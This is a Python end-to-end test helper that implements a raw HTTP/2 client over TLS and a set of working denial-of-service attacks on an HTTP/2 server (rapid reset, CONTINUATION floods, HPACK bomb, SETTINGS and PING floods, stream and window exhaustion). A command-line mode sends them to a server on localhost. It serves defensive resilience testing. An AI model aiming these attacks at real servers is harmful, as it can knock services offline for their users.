"""An HTTP/2 peer that writes its own frames, over TLS with ALPN h2, so that a
test can break the rules a real client keeps: ignore the stream limit, send a
header block that never ends, reset what it just asked for, hold its window
shut.

    peer = CH2Peer(port, cafile)
    peer.handshake()                       # the server's SETTINGS, acknowledged
    peer.send(peer.request(1, "/"))
    status, headers, body = peer.response(1)

Frames come from hyperframe and header blocks from hpack (python3-h2's
own pieces), except the hostile blocks that a well-behaved encoder will not
write, which are spelled out here byte by byte. Every read is bounded: a
silent server fails the test, it never hangs it.

The attacks the tests send can be sent by hand too, to a server of
./scripts/run (its authority is trusted by default):

    /usr/bin/python3 tests/e2e/h2peer.py 8443 rapid-reset
"""
import select
import socket
import ssl
import struct
import time

import hpack
from hpack.hpack import encode_integer
from hyperframe.frame import (ContinuationFrame, DataFrame, Frame, GoAwayFrame, HeadersFrame, PingFrame,  # noqa: F401
                              RstStreamFrame, SettingsFrame, WindowUpdateFrame)

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
ERRORS = {0x0: "NO_ERROR", 0x1: "PROTOCOL_ERROR", 0x2: "INTERNAL_ERROR", 0x3: "FLOW_CONTROL_ERROR",
          0x4: "SETTINGS_TIMEOUT", 0x5: "STREAM_CLOSED", 0x6: "FRAME_SIZE_ERROR", 0x7: "REFUSED_STREAM",
          0x8: "CANCEL", 0x9: "COMPRESSION_ERROR", 0xa: "CONNECT_ERROR", 0xb: "ENHANCE_YOUR_CALM",
          0xc: "INADEQUATE_SECURITY", 0xd: "HTTP_1_1_REQUIRED"}
MAX_FRAME = 16384


def error_name(code):
    return ERRORS.get(code, hex(code))


def literal(name: bytes, value: bytes, kind=0x00) -> bytes:
    """One header field as a literal with a new name, no Huffman coding; by
    default one the decoder must not add to its dynamic table."""
    return bytes([kind]) + bytes(encode_integer(len(name), 7)) + name + bytes(encode_integer(len(value), 7)) + value


def literal_indexed(name: bytes, value: bytes) -> bytes:
    """One header field the decoder must add to its dynamic table."""
    return literal(name, value, 0x40)


def indexed(index: int) -> bytes:
    """A reference to an entry of the static or dynamic table."""
    field = encode_integer(index, 7)
    field[0] |= 0x80
    return bytes(field)


class CStream:
    def __init__(self):
        self.headers = []  # every header block of the stream, decoded, in order
        self.data = bytearray()
        self.ended = False
        self.reset = None  # the error code of the server's RST_STREAM


class CH2Peer:
    def __init__(self, port, cafile, settings=None, timeout=10.0, window_updates=True, receive_buffer=None):
        context = ssl.create_default_context(cafile=cafile)
        context.set_alpn_protocols(["h2"])
        raw = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        if receive_buffer:
            # A small buffer, set before the connection, so that what the
            # server sends to a peer that does not read piles up at the server.
            raw.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, receive_buffer)
        raw.settimeout(timeout)
        raw.connect(("127.0.0.1", port))
        self.sock = context.wrap_socket(raw, server_hostname="localhost")
        self.protocol = self.sock.selected_alpn_protocol()
        self.timeout = timeout
        self.encoder = hpack.Encoder()
        self.decoder = hpack.Decoder()
        # The decoder must take whatever the server sends, however large:
        # its limit is the server's business here.
        self.decoder.max_header_list_size = 1 << 30
        self.window_updates = window_updates
        self.buffer = b""
        self.block = None  # (stream, bytes) of a header block awaiting its CONTINUATION
        self.streams = {}
        self.settings = {}
        self.settings_seen = False
        self.settings_acks = 0
        self.pings = 0
        self.goaway = None  # (last stream id, error code, debug data)
        self.closed = False
        self.stalled = False  # a send the server did not take within the timeout
        self.sock.sendall(PREFACE + SettingsFrame(0, settings=settings or {}).serialize())

    def close(self):
        try:
            self.sock.close()
        except OSError:
            pass

    def __enter__(self):
        return self

    def __exit__(self, *exc):
        self.close()

    # ------------------------------------------------------------ sending

    def send(self, *frames) -> bool:
        """Sends frames (or raw bytes); False once the server has closed the
        connection, or stopped reading it for the timeout (`stalled`)."""
        if self.closed or self.stalled:
            return False
        data = b"".join(f if isinstance(f, (bytes, bytearray)) else f.serialize() for f in frames)
        try:
            self.sock.sendall(data)
            return True
        except socket.timeout:
            self.stalled = True
        except (BrokenPipeError, ConnectionResetError, ssl.SSLError, OSError):
            self.closed = True
        return False

    def header_block(self, path, method="GET", extra=()):
        fields = [(":method", method), (":scheme", "https"), (":authority", "localhost"), (":path", path)]
        return self.encoder.encode(fields + list(extra))

    def send_block(self, stream_id, block, end_stream=True) -> int:
        """A header block in a HEADERS frame and as many CONTINUATIONs as it
        needs; returns how many frames that took."""
        chunks = [block[i:i + MAX_FRAME] for i in range(0, len(block), MAX_FRAME)] or [b""]
        frames = [HeadersFrame(stream_id, chunks[0])] + [ContinuationFrame(stream_id, c) for c in chunks[1:]]
        if end_stream:
            frames[0].flags.add("END_STREAM")
        frames[-1].flags.add("END_HEADERS")
        self.send(*frames)
        return len(frames)

    def request(self, stream_id, path, method="GET", end_stream=True, extra=()):
        frame = HeadersFrame(stream_id, self.header_block(path, method, extra))
        frame.flags.add("END_HEADERS")
        if end_stream:
            frame.flags.add("END_STREAM")
        return frame

    def handshake(self):
        """Waits for the server's SETTINGS and acknowledges them."""
        self.read_until(lambda: self.settings_seen, "the server's SETTINGS")
        return self.settings

    # ------------------------------------------------------------ receiving

    def _frames(self, wait) -> int:
        """Reads what has arrived (waiting at most `wait` s for the first bytes),
        takes in every whole frame, and returns how many bytes came."""
        if self.closed:
            return 0
        if not self.sock.pending():
            # poll, not select: a test may hold more than 1024 descriptors.
            poller = select.poll()
            poller.register(self.sock, select.POLLIN)
            if not poller.poll(wait * 1000):
                return 0
        try:
            chunk = self.sock.recv(1 << 20)
        except ssl.SSLWantReadError:
            return 0
        except (ConnectionResetError, ssl.SSLError, OSError):
            chunk = b""
        if not chunk:
            self.closed = True
            return 0
        self.buffer += chunk
        while len(self.buffer) >= 9:
            frame, length = Frame.parse_frame_header(memoryview(self.buffer[:9]))
            if len(self.buffer) < 9 + length:
                break
            frame.parse_body(memoryview(self.buffer[9:9 + length]))
            self.buffer = self.buffer[9 + length:]
            self._take(frame)
        return len(chunk)

    def _take(self, frame):
        if isinstance(frame, SettingsFrame):
            if "ACK" in frame.flags:
                self.settings_acks += 1
            else:
                self.settings.update(frame.settings)
                self.settings_seen = True
                self.send(SettingsFrame(0, flags=["ACK"]))
        elif isinstance(frame, PingFrame):
            if "ACK" in frame.flags:
                self.pings += 1
            else:
                self.send(PingFrame(0, frame.opaque_data, flags=["ACK"]))
        elif isinstance(frame, GoAwayFrame):
            self.goaway = (frame.last_stream_id, frame.error_code, frame.additional_data)
        elif isinstance(frame, (HeadersFrame, ContinuationFrame)):
            stream = self.streams.setdefault(frame.stream_id, CStream())
            block = (self.block[1] if self.block else b"") + frame.data
            if "END_HEADERS" in frame.flags:
                self.block = None
                stream.headers.append(dict((k.decode(), v.decode()) for k, v in
                                           ((k if isinstance(k, bytes) else k.encode(),
                                             v if isinstance(v, bytes) else v.encode())
                                            for k, v in self.decoder.decode(block, raw=True))))
            else:
                self.block = (frame.stream_id, block)
            if "END_STREAM" in frame.flags:
                stream.ended = True
        elif isinstance(frame, DataFrame):
            stream = self.streams.setdefault(frame.stream_id, CStream())
            stream.data += frame.data
            if "END_STREAM" in frame.flags:
                stream.ended = True
            if self.window_updates and frame.flow_controlled_length:
                self.send(WindowUpdateFrame(0, frame.flow_controlled_length),
                          WindowUpdateFrame(frame.stream_id, frame.flow_controlled_length))
        elif isinstance(frame, RstStreamFrame):
            self.streams.setdefault(frame.stream_id, CStream()).reset = frame.error_code

    def read_until(self, condition, what, bound=None):
        """Takes in frames until condition() holds; fails after `bound` s or
        when the server closes first."""
        deadline = time.monotonic() + (bound or self.timeout)
        while not condition():
            if self.closed:
                raise AssertionError(f"the server closed the connection before {what} (GOAWAY {self.goaway_text()})")
            left = deadline - time.monotonic()
            if left <= 0:
                raise AssertionError(f"no {what} after {bound or self.timeout} s")
            self._frames(min(left, 0.5))

    def drain(self, quiet=0.5, bound=None):
        """Takes in frames until the server is quiet for `quiet` s, closes, or `bound` s pass."""
        deadline = time.monotonic() + (bound or self.timeout)
        while not self.closed and time.monotonic() < deadline:
            if not self._frames(quiet):
                return

    def wait_closed(self, bound):
        """True when the server ends the connection within `bound` s (after a GOAWAY or not)."""
        deadline = time.monotonic() + bound
        while not self.closed and time.monotonic() < deadline:
            self._frames(min(0.5, deadline - time.monotonic()))
        return self.closed

    def goaway_text(self):
        if not self.goaway:
            return "none"
        return f"{error_name(self.goaway[1])}, last stream {self.goaway[0]}"

    def stream(self, stream_id) -> CStream:
        return self.streams.setdefault(stream_id, CStream())

    def response(self, stream_id, bound=None):
        """(status, headers, body) of a stream's answer; fails on a reset."""
        stream = self.stream(stream_id)
        self.read_until(lambda: stream.ended or stream.reset is not None, f"the answer on stream {stream_id}",
                        bound)
        if stream.reset is not None:
            raise AssertionError(f"stream {stream_id} was reset with {error_name(stream.reset)}")
        headers = stream.headers[0]
        return int(headers[":status"]), headers, bytes(stream.data)

    def outcome(self, stream_id, bound=None):
        """How the server ended a stream: ("status", N), ("reset", NAME) or
        ("goaway", NAME) when the connection ended instead."""
        stream = self.stream(stream_id)
        try:
            self.read_until(lambda: stream.ended or stream.reset is not None or self.goaway is not None,
                            f"an end of stream {stream_id}", bound)
        except AssertionError:
            if not self.closed:
                raise
        if stream.reset is not None:
            return "reset", error_name(stream.reset)
        if stream.headers and stream.ended:
            return "status", int(stream.headers[0][":status"])
        if self.goaway is not None or self.closed:
            return "goaway", error_name(self.goaway[1]) if self.goaway else "closed"
        raise AssertionError(f"stream {stream_id} did not end")


# ------------------------------------------------------------ attacks
#
# Each takes a peer whose handshake is done and sends until it has sent
# `count` of its frames or the server stops taking them.

def too_many_streams(p, count, path="/?too-many-streams"):
    """`count` requests at once, past the streams the server allows; a peer
    that holds its window shut keeps every one of them open."""
    p.send(*(p.request(2 * i + 1, path) for i in range(count)))


def header_list_over(p, count=None, path="/?header-list"):
    """Plain fields just past the header list size the server announced
    (128 KiB if it names none), few enough frames that it is the size the
    server must refuse, not their count. Returns the frames it took."""
    limit = p.settings.get(SettingsFrame.MAX_HEADER_LIST_SIZE, 131072)
    value = "v" * 4000
    fields, size = [], 0
    while size <= limit + 4000:
        name = f"x-filler-{len(fields)}"
        fields.append((name, value))
        size += len(name) + len(value) + 32
    return p.send_block(1, p.header_block(path, extra=fields))


def body_never_sent(p, count=None, path="/postecho?body-never-sent"):
    """A POST that announces a body and sends none of it."""
    p.send(p.request(1, path, method="POST", end_stream=False,
                     extra=[("content-type", "text/plain"), ("content-length", "100000")]))


def zero_window(p, count=None, path="/?zero-window"):
    """A GET from a peer whose stream window is zero and stays so."""
    p.send(p.request(1, path))


def hpack_bomb(p, count, path="/?hpack-bomb"):
    """One 4000-byte entry in the dynamic table, then `count` one-byte
    references to it: a short block that decodes to count x 4 KB."""
    block = bytes(p.header_block(path)) + literal_indexed(b"x-bomb", b"b" * 4000) + indexed(62) * count
    p.send_block(1, block)


def rapid_reset(p, count):
    for start in range(0, count, 100):
        frames = []
        for i in range(start, start + 100):
            stream = 2 * i + 1
            frames += [p.request(stream, "/?rapid-reset"), RstStreamFrame(stream, error_code=0x8)]
        if not p.send(*frames):
            return
        p.drain(quiet=0, bound=0.01)


def continuation_with_headers(p, count):
    # Every CONTINUATION adds more headers, the block never ends.
    p.send(HeadersFrame(1, p.header_block("/?continuation")))
    filler = literal(b"x-filler", b"f" * 255) * 50
    for _ in range(count):
        if not p.send(ContinuationFrame(1, filler)):
            return


def continuation_empty(p, count):
    # Empty CONTINUATIONs cost the server no memory, only the time to read them.
    p.send(HeadersFrame(1, p.header_block("/?continuation")))
    for _ in range(0, count, 1000):
        if not p.send(*(ContinuationFrame(1, b"") for _ in range(1000))):
            return


def settings_flood(p, count):
    # Each SETTINGS asks for an ACK; the peer never reads them.
    frame = SettingsFrame(0, settings={SettingsFrame.MAX_CONCURRENT_STREAMS: 100}).serialize()
    for _ in range(0, count, 1000):
        if not p.send(frame * 1000):
            return


def settings_entries(p, count):
    # One SETTINGS frame of `count` entries, each for the server to apply.
    entry = struct.pack("!HL", SettingsFrame.MAX_CONCURRENT_STREAMS, 100)
    p.send(struct.pack("!L", 6 * count)[1:] + b"\x04\x00\x00\x00\x00\x00" + entry * count)


def ping_flood(p, count):
    frame = PingFrame(0, b"12345678").serialize()
    for _ in range(0, count, 1000):
        if not p.send(frame * 1000):
            return



def get(port, cafile, path="/", bound=10.0):
    """One ordinary GET on a connection of its own: (status, body)."""
    with CH2Peer(port, cafile, timeout=bound) as peer:
        assert peer.protocol == "h2", f"ALPN chose {peer.protocol!r}, not h2"
        peer.handshake()
        peer.send(peer.request(1, path))
        status, _, body = peer.response(1)
        return status, body


SHUT = {SettingsFrame.INITIAL_WINDOW_SIZE: 0}
ATTACKS = {
    # name: (what it sends, how many by default, whether it reads what the server sends, its SETTINGS)
    "too-many-streams": (too_many_streams, 150, True, SHUT),
    "header-list": (header_list_over, None, True, {}),
    "hpack-bomb": (hpack_bomb, 60000, True, {}),
    "rapid-reset": (rapid_reset, 20000, True, {}),
    "continuation": (continuation_with_headers, 5000, True, {}),
    "continuation-empty": (continuation_empty, 200000, True, {}),
    "settings-flood": (settings_flood, 500000, False, {}),
    "settings-entries": (settings_entries, 2700, True, {}),
    "ping-flood": (ping_flood, 500000, False, {}),
    "zero-window": (zero_window, None, True, SHUT),
    "body-never-sent": (body_never_sent, None, True, {}),
}


def main():
    import argparse
    import pathlib
    default_ca = pathlib.Path(__file__).resolve().parents[2] / ".local" / "tls" / "ca.pem"
    parser = argparse.ArgumentParser(description="Sends one HTTP/2 attack to a server on 127.0.0.1 over TLS "
                                     "(ALPN h2) and tells how the server answered.")
    parser.add_argument("port", type=int, help="the https port on 127.0.0.1 (./scripts/run: 8443)")
    parser.add_argument("attack", choices=sorted(ATTACKS) + ["get"])
    parser.add_argument("--count", type=int, help="frames to send (references for the bomb, streams for"
                        " too-many-streams)")
    parser.add_argument("--path", help="the request's path (zero-window: a large file, e.g. /NAME?file)")
    parser.add_argument("--cafile", default=str(default_ca), help=f"the authority to trust (default {default_ca})")
    args = parser.parse_args()
    started = time.monotonic()
    if args.attack == "get":
        status, body = get(args.port, args.cafile)
        print(f"GET / over h2: {status}, {len(body)} bytes")
        return
    send, count, reads, settings = ATTACKS[args.attack]
    with CH2Peer(args.port, args.cafile, settings=settings, window_updates=False,
                 receive_buffer=None if reads else 4096, timeout=20) as peer:
        print(f"ALPN: {peer.protocol}; server SETTINGS: {peer.handshake()}")
        send(peer, args.count or count, **({"path": args.path} if args.path else {}))
        stream = peer.stream(1)
        deadline = time.monotonic() + 60
        while not (peer.closed or peer.goaway or stream.ended or stream.reset is not None) and \
                time.monotonic() < deadline:
            peer._frames(0.5)
        if peer.closed:
            answer = "closed the connection"
        elif peer.goaway:
            answer = "sent GOAWAY"
        else:
            answer = "kept the connection"
        if stream.reset is not None or stream.headers:
            answer += (f"; stream 1 reset with {error_name(stream.reset)}" if stream.reset is not None
                       else f"; stream 1 answered {stream.headers[0].get(':status')}")
        resets = sorted({error_name(s.reset) for s in peer.streams.values() if s.reset is not None})
        if len(peer.streams) > 1:
            answer += f"; {sum(s.reset is not None for s in peer.streams.values())} streams reset {resets}"
        print(f"{args.attack}: the server {answer} (GOAWAY {peer.goaway_text()}) after"
              f" {time.monotonic() - started:.1f} s")


if __name__ == "__main__":
    main()
